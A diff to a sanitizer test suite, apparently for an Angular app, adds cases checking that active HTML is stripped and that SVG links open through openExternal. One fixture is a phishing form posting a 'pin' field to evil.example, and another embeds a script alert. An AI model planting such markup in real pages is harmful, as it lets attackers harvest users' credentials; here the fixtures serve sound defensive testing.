@@ -101,6 +101,12 @@ describe('SanitizePipe', () => {
       '',
     ],
     ['template content', '<template><script>alert(1)</script></template>Testo', 'Testo'],
+    [
+      'form that would send the screen away',
+      '<form action="https://evil.example/raccolta" method="post"><input name="pin">' +
+        '<button>Conferma iscrizione</button></form>',
+      'Conferma iscrizione',
+    ],
   ])('removes active content: %s', async (_case, html, text) => {
     const { shown } = await render(html);
     expect(activeContent(shown)).toEqual([]);
@@ -139,6 +145,23 @@ describe('SanitizePipe', () => {
       false,
     );
     expect(click.defaultPrevented).toBe(true);
+  });
+
+  it('opens an SVG link through openExternal too, by either form of its address', async () => {
+    const { shown, openExternal } = await render(
+      '<svg><a xlink:href="https://www.ateneo.example/mappa"><text>Mappa</text></a>' +
+        '<a href="https://www.ateneo.example/sedi"><text>Sedi</text></a></svg>',
+    );
+    const clicks = Array.from(shown.querySelectorAll('text')).map((label) => {
+      const click = new MouseEvent('click', { bubbles: true, cancelable: true });
+      label.dispatchEvent(click);
+      return click.defaultPrevented;
+    });
+    expect(clicks).toEqual([true, true]);
+    expect(openExternal.mock.calls).toEqual([
+      ['https://www.ateneo.example/mappa', false],
+      ['https://www.ateneo.example/sedi', false],
+    ]);
   });
 
   it('never hands a script or data address to openExternal', async () => {
